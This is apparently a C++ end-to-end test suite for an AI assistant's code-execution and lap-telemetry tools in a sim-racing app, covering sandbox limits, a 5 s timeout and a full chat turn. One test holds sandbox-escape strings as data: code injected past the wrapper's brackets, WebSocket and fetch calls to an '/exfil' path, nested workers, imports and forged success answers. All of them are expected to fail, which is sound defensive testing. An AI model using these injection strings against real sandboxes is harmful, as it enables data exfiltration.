// The assistant's tools in the real program: the code tool's worker under
// WebKitGTK and the shipped policy (its answers, no network entry point, texts
// that try to get out of the code's own unit, the 5 s stop and the run after
// it), and a whole chat turn in which the model,
// played by the loopback maker's server, reads a lap written through the
// real activity-store commands and is sent back every sample counted.

#include "support/page_state.hpp"
#include "support/real_app_test.hpp"
#include "support/service_double.hpp"
#include "test_support/eventually.hpp"

#include <gtest/gtest.h>

namespace {

using kerbwise::testing::WebDriver;
using test_support::eventually;

constexpr const char* session_id = "tools-e2e-session";
constexpr int recorded_lap = 3;
// Enough samples that the tool thins the lap: the chat test expects 450 counted and 225 handed
// back.
constexpr int recorded_samples = 450;

// Several fields follow the index, so a test can tell which sample it was given: speedKmh is 122
// at index 2. The values wrap to stay in range, throttle at 256 and steering between -50 and 49.
// At 0.2 s a step the 450 samples cover about 90 s, and trackPct stays just below 1.
nlohmann::json sample(int index) {
    return {{"sessionTime", 100.0 + index * 0.2},
            {"trackPct", static_cast<double>(index) / recorded_samples},
            {"lap", recorded_lap},
            {"replayFrame", 0},
            {"throttle", index % 256},
            {"brake", 0},
            {"clutch", 0},
            {"steering", (index % 100) - 50},
            {"gear", 4},
            {"speedKmh", 120 + index % 100},
            {"rpm", 7000},
            {"fuelDl", 420},
            {"worldX", 0.0},
            {"worldY", 0.0},
            {"latG", 5},
            {"lonG", -2},
            {"tireTempAvg", 30},
            {"flags", 1}};
}

// Wraps one message as the only choice of a chat completion. `finish` tells the app how the turn
// ended: "tool_calls" when the model wants a tool run, "stop" when the message is the final reply.
std::string chat_reply(const nlohmann::json& message, const char* finish) {
    return nlohmann::json{
        {"choices", nlohmann::json::array({{{"message", message}, {"finish_reason", finish}}})}}
        .dump();
}

// The app and the maker's server are started once for the whole suite, so the tests share them,
// along with the requests the server has seen. The chat test counts those requests from zero,
// which holds because the other tests send no chat; a new test that does would upset its counts.
class AssistantTools : public kerbwise::testing::RealAppTest {
  protected:
    static void SetUpTestSuite() {
        using namespace kerbwise::testing;
        // Comes before start_app, because the server's address goes both into the app's options
        // and into the stored chat settings.
        maker = std::make_unique<ServiceDouble>();
        // The cloud chat goes to the maker's server named in the settings.
        nlohmann::json settings = {{"settings",
                                    {{"llmProvider",
                                      {{"providerType", "cloud"},
                                       {"endpoint", maker->base_url()},
                                       {"model", "gpt-5-mini"},
                                       {"temperature", 1},
                                       {"maxTokens", 1024}}}}}};
        start_app({.maker_server = maker->base_url(),
                   .local_storage = {
                       {stored_sign_in_key, stored_sign_in("session-token", {{"email", "d@example.com"}})},
                       {"norvella-settings", persisted_store(settings, 0)}}});
    }
    static void TearDownTestSuite() {
        // The base class cleans up first, while the server that the app was pointed at still
        // exists.
        RealAppTest::TearDownTestSuite();
        maker.reset();
    }

    // Runs a text through the page's own run_code tool in the main window; `done` hands the
    // settled answer back to the test. A failure of the driver itself comes back as an object with
    // the key "webdriver", so the checks on "success" fail and print the cause.
    static nlohmann::json run_code(const std::string& code) {
        auto answer = app().in("main").run(
            "window.__kerbwiseTools.execute('run_code', {code: arguments[0]}).then(done)", {code});
        return answer ? *answer : nlohmann::json{{"webdriver", answer.error()}};
    }

    // Picks the chat calls out of all that the server was asked for. The list is built anew at
    // each call, so it can be polled until a request arrives.
    static std::vector<kerbwise::testing::SeenRequest> chat_requests() {
        std::vector<kerbwise::testing::SeenRequest> found;
        for (auto& request : maker->requests())
            if (request.path == "/api/ai/chat")
                found.push_back(std::move(request));
        return found;
    }

    // Belongs to the suite and not to a single test: made in SetUpTestSuite, released in
    // TearDownTestSuite.
    static inline std::unique_ptr<kerbwise::testing::ServiceDouble> maker;
};

TEST_F(AssistantTools, TheCodeToolAnswersItsCasesInWebKit) {
    struct Row {
        std::string code;
        nlohmann::json result;
    };
    // A returned value keeps its type, as 42 does; a run that returns nothing gives its last
    // logged text, as "42"; a run with neither gives null. The last entry of the long list is
    // self.postMessage itself and not its typeof: undefined has no JSON form, so inside an array
    // it arrives as null.
    for (const Row& row : std::initializer_list<Row>{
             {"return 6 * 7", 42},
             {"console.log(6 * 7)", "42"},
             {"6 * 7", nullptr},
             {"return typeof fetch", "undefined"},
             {"return typeof self.WebSocket", "undefined"},
             // The page's bridge to the native side lives in the page alone.
             {"return [typeof webkit, typeof __KERBWISE__]", {"undefined", "undefined"}},
             {"return [typeof XMLHttpRequest, typeof WebSocket, typeof EventSource, typeof importScripts, "
              "typeof indexedDB, typeof caches, typeof BroadcastChannel, typeof Worker, typeof window, "
              "typeof document, self.postMessage]",
              {"undefined", "undefined", "undefined", "undefined", "undefined", "undefined", "undefined",
               "undefined", "undefined", "undefined", nullptr}},
         }) {
        // Success is checked apart from the result, because indexing a missing key gives null
        // here, and a failed run would otherwise pass the row that expects null.
        auto outcome = run_code(row.code);
        EXPECT_EQ(outcome["success"], true) << row.code << " " << outcome.dump();
        EXPECT_EQ(outcome["data"]["result"], row.result) << row.code << " " << outcome.dump();
    }
    // Of 150 logged lines the answer carries 100, and the result is still the last line logged.
    auto logged = run_code("for (let i = 1; i <= 150; i++) console.log('line ' + i)");
    EXPECT_EQ(logged["data"]["logs"].size(), 100u);
    EXPECT_EQ(logged["data"]["result"], "line 150");

    // The whole answer is compared, so a failed run must carry these two keys and no others.
    auto thrown = run_code("throw new Error('no fuel data')");
    EXPECT_EQ(thrown, (nlohmann::json{{"success", false}, {"error", "Code execution failed: no fuel data"}}));
    // Function builds its code in the global scope, outside the names around the tool's code, so
    // it is a second way to the global object. The run has to fail; only the start of the error
    // text is fixed.
    auto evaluated = run_code("return Function('return this')().fetch");
    EXPECT_EQ(evaluated["success"], false);
    EXPECT_TRUE(evaluated["error"].get<std::string>().starts_with("Code execution failed: "))
        << evaluated.dump();
    // Code that does not parse must come back as an ordinary failed run that names the
    // SyntaxError, and not leave the caller waiting.
    auto unparsable = run_code("return (");
    EXPECT_EQ(unparsable["success"], false);
    EXPECT_TRUE(unparsable["error"].get<std::string>().starts_with("Code execution failed: ") &&
                unparsable["error"].get<std::string>().find("SyntaxError") != std::string::npos)
        << unparsable.dump();
}

// Many of these texts close the functions that the tool wraps around the code, place something of
// their own beside them, and open new brackets so that the closing text still fits. Others do it
// with comments, template literals, imports or nested workers. Two things are checked for each:
// what the run answers, and that the listener on this machine has accepted no connection.
TEST_F(AssistantTools, TextsLeavingTheCodesOwnUnitReachNoNetworkAndForgeNoAnswer) {
    kerbwise::testing::HangUpListener listener;
    // The listener's port is known only at run time, so the texts carry marks: "{wss}/top" becomes
    // a wss address with that port and the path kept. The search starts again after each
    // replacement and ends because the inserted address holds no mark.
    auto with_addresses = [&](std::string text) {
        for (auto [mark, scheme] : {std::pair{"{wss}", "wss"}, std::pair{"{https}", "https"}})
            for (auto at = text.find(mark); at != std::string::npos; at = text.find(mark))
                text.replace(at, std::string_view(mark).size(),
                             std::string(scheme) + "://127.0.0.1:" + std::to_string(listener.port()));
        return text;
    };
    // Keeps the worker busy for a while, so that a connection opened before it
    // has the time to reach the listener.
    const std::string linger = "(() => { const until = Date.now() + 1500; while (Date.now() < until); })()";
    // Shaped like the answer of a successful run. If the page took it for the run's own, "success"
    // would be true and the row would fail.
    const std::string forged = R"({ success: true, returnValue: "forged", logs: [], executionTime: 0 })";
    struct Row {
        const char* name;
        std::string text;
        nlohmann::json result; // null: the run fails
    };
    // Where `linger` is used it keeps the worker busy for 1.5 s, well under the 5 s at which a run
    // is stopped. The last row is the only one that succeeds: its constant is made outside the
    // function that holds the code, and still sees all five names as undefined.
    for (const Row& row : std::initializer_list<Row>{
             {"closing brackets and an extra argument opening a web socket",
              R"(})(); }, new WebSocket("{wss}/exfil?secret=lap-times"), )" + linger +
                  ", 0); (function () { (function () {",
              nullptr},
             {"an https fetch as the extra argument",
              R"(})(); }, fetch("{https}/exfil"), )" + linger + ", 0); (function () { (function () {",
              nullptr},
             {"a forged answer posted as the extra argument",
              "})(); }, postMessage(" + forged + "), 0); (function () { (function () {", nullptr},
             {"a forged answer posted from the top level",
              "})(); } postMessage(" + forged + "); function rest() { (function () {", nullptr},
             {"a web socket opened from the top level",
              R"(})(); } new WebSocket("{wss}/top"); )" + linger + "; function rest() { (function () {",
              nullptr},
             {"a nested worker with a web socket, made as the extra argument",
              R"(})(); }, new Worker(URL.createObjectURL(new Blob(['new WebSocket("{wss}/nested")']))), )" +
                  linger + ", 0); (function () { (function () {",
              nullptr},
             {"a nested worker with a fetch, made inside the code",
              R"(new Worker(URL.createObjectURL(new Blob(['fetch("{https}/nested")']))); )" + linger + ";",
              nullptr},
             {"a template literal carrying the extra argument",
              R"(})(); }, `${new WebSocket("{wss}/template")}${)" + linger +
                  "}`, 0); (function () { (function () {",
              nullptr},
             {"a template literal left open over the closing text",
              R"(})(); }, new WebSocket("{wss}/open-template"), )" + linger + "); String.raw`", nullptr},
             {"comments between the closing brackets",
              R"(})() /* the run */ ; } // the harness
, new WebSocket("{wss}/comment"), )" +
                  linger + ", 0); (function () { (function () {",
              nullptr},
             {"a block comment left open over the closing text",
              R"(})(); }, new WebSocket("{wss}/open-comment"), )" + linger + "); /*", nullptr},
             {"a text that parses only as a classic script, opening a web socket from its top level",
              R"(})(); } new WebSocket("{wss}/classic"); )" + linger +
                  "; var await = 1; function rest() { (function () {",
              nullptr},
             {"a static import of an https address",
              R"(})(); } import "{https}/static.js"; function rest() { (function () {)", nullptr},
             {"a dynamic import of an https address", R"(return import("{https}/dynamic.js"))", nullptr},
             {"a text of its own top level, which finds the names gone",
              "return seen; })(); } const seen = [typeof fetch, typeof WebSocket, typeof Worker, typeof "
              "postMessage, "
              "typeof importScripts]; function rest() { (function () {",
              {"undefined", "undefined", "undefined", "undefined", "undefined"}},
         }) {
        // Taken before each run, so a connection is blamed on the row that made it and not on the
        // rows after it.
        int earlier = listener.accepted();
        auto outcome = run_code(with_addresses(row.text));
        if (row.result.is_null()) {
            EXPECT_EQ(outcome["success"], false) << row.name << " " << outcome.dump();
            // The type is tested first, because get<std::string>() throws on anything but a string
            // and would end the test without naming the row.
            EXPECT_TRUE(outcome["error"].is_string() &&
                        outcome["error"].get<std::string>().starts_with("Code execution failed: "))
                << row.name << " " << outcome.dump();
        } else {
            EXPECT_EQ(outcome["success"], true) << row.name << " " << outcome.dump();
            EXPECT_EQ(outcome["data"]["result"], row.result) << row.name << " " << outcome.dump();
        }
        EXPECT_EQ(listener.accepted(), earlier) << row.name;
    }
    // An ordinary run must still work after all these texts. The total is checked once more, which
    // also catches a connection that came in after its own row was checked.
    EXPECT_EQ(run_code("return 6 * 7")["data"]["result"], 42);
    EXPECT_EQ(listener.accepted(), 0);
}

// The loop never gives control back, so nothing inside its own thread could end it: the answer has
// to come from outside. The full text is compared, including the limit of 5000ms, and the second
// run shows that the stopped one does not block the next.
TEST_F(AssistantTools, AnEndlessRunIsStoppedAtFiveSecondsAndTheNextRuns) {
    EXPECT_EQ(run_code("while (true) {}"),
              (nlohmann::json{{"success", false},
                              {"error", "Code execution failed: Code execution timed out after 5000ms"}}));
    EXPECT_EQ(run_code("return 'after'")["data"]["result"], "after");
}

// Follows one question through the whole app: a lap is written to the store, the question is typed
// and sent, the model asks for the lap, the tool's answer goes out in a second request, and the
// final reply appears on the page.
TEST_F(AssistantTools, AChatTurnReadsARecordedLapWithEverySampleCounted) {
    WebDriver& main = app().in("main");
    // The lap goes in as the live data collector writes it.
    nlohmann::json session = {{"id", session_id},
                              {"sim", "i_racing"},
                              {"trackName", "Spa"},
                              {"sessionType", "Race"},
                              {"startedAt", "2025-06-01T18:00:00.000Z"},
                              {"source", "kerbwise"}};
    nlohmann::json samples = nlohmann::json::array();
    for (int i = 0; i < recorded_samples; ++i)
        samples.push_back(sample(i));
    // Calls one store command through the page and returns its value. A refusal is reported with
    // the command's name but does not stop the test here; the check of the sample count further
    // down does.
    auto store = [&](const std::string& command, const nlohmann::json& args) {
        auto answer = main.invoke("plugin:activity-store|" + command, args);
        EXPECT_EQ(answer["ok"], true) << command << " " << answer.dump();
        return answer["value"];
    };
    // The order matters: the session first, then its telemetry, then the samples, and the flush
    // last, whose answer tells how many samples the lap holds.
    store("activity_start_session", {{"session", session}});
    store("activity_init_telemetry", {{"sessionId", session_id}});
    store("activity_push_telemetry_batch", {{"sessionId", session_id}, {"samples", samples}});
    auto file = store("activity_flush_lap_telemetry", {{"sessionId", session_id}, {"lap", recorded_lap}});
    ASSERT_EQ(file["sampleCount"], recorded_samples) << file.dump();

    // The model asks for the lap; held, so that its next answer can be the reply.
    nlohmann::json call = {
        {"id", "call_lap"},
        {"type", "function"},
        {"function",
         {{"name", "read_lap_telemetry"},
          {"arguments", nlohmann::json{{"sessionId", session_id}, {"lap", recorded_lap}}.dump()}}}};
    // The first answer carries no text, only the tool call. Its arguments are JSON written as a
    // string inside the JSON, as chat completions send them.
    maker->reply("POST", "/api/ai/chat",
                 {200, chat_reply({{"role", "assistant"}, {"content", nullptr}, {"tool_calls", {call}}},
                                  "tool_calls")});
    maker->hold();
    // The input field and the Send button are looked up next, so the main view has to be there
    // first.
    ASSERT_TRUE(eventually([&] {
        auto view = main.run("done(document.querySelector('[data-shell=main]')?.dataset.view ?? null)");
        return view && *view == "main";
    })) << app().log();
    // The value is set through the prototype's setter, because a framework such as React puts its
    // own `value` on the element and would take a plain assignment for no change. The bubbling
    // input event then tells the page about the text.
    auto typed = main.run(R"(
        const field = document.querySelector('input[placeholder="Type a message..."]');
        const setter = Object.getOwnPropertyDescriptor(Object.getPrototypeOf(field), 'value').set;
        setter.call(field, 'Where did I lose time on lap 3?');
        field.dispatchEvent(new Event('input', {bubbles: true}));
        done(true);)");
    ASSERT_TRUE(typed) << typed.error();
    // The button is clicked with real input at its place on the screen and not by a script, so it
    // must be visible and within reach.
    auto send = real().screen_point_of("main", "button[aria-label=Send]");
    ASSERT_TRUE(send);
    ASSERT_TRUE(real().input().click(*send));
    ASSERT_TRUE(eventually([] { return chat_requests().size() == 1; })) << app().log();
    // Set only once the first request has arrived and is being held. The test relies on that
    // request keeping the tool call as its answer, while this reply goes to the second one.
    maker->reply(
        "POST", "/api/ai/chat",
        {200, chat_reply({{"role", "assistant"}, {"content", "You lost time in the Bus Stop."}}, "stop")});
    maker->release();
    // The second request shows that the app has run the tool and gone back to the model with the
    // outcome.
    ASSERT_TRUE(eventually([] { return chat_requests().size() == 2; })) << app().log();

    auto request = nlohmann::json::parse(chat_requests()[1].body);
    nlohmann::json tool_message;
    // Looks through the whole conversation sent back. If no tool message is found the value stays
    // null, and the assertion below prints the request.
    for (const auto& message : request["messages"])
        if (message["role"] == "tool")
            tool_message = message;
    ASSERT_FALSE(tool_message.is_null()) << request.dump();
    EXPECT_EQ(tool_message["tool_call_id"], "call_lap");
    EXPECT_EQ(tool_message["name"], "read_lap_telemetry");
    // The tool's answer travels as text inside the message, so it is parsed a second time.
    auto read = nlohmann::json::parse(tool_message["content"].get<std::string>());
    EXPECT_EQ(read["totalSamples"], recorded_samples);
    EXPECT_EQ(read["returnedSamples"], 225); // every second sample of 450
    EXPECT_EQ(read["samples"].size(), 225u);
    // Shows which samples were kept: entry 1 of the thinned list is sample 2 of the lap, at 120 +
    // 2. Without thinning it would be sample 1, at 121.
    EXPECT_EQ(read["samples"][1]["speedKmh"], 122);
    EXPECT_TRUE(eventually([&] {
        auto shown = main.run("done(document.body.innerText.includes('You lost time in the Bus Stop.'))");
        return shown && *shown == true;
    })) << app().log();
    auto saved = app().save_screenshot("main", "lap-read-by-the-engineer");
    ASSERT_TRUE(saved) << saved.error();
}

} // namespace
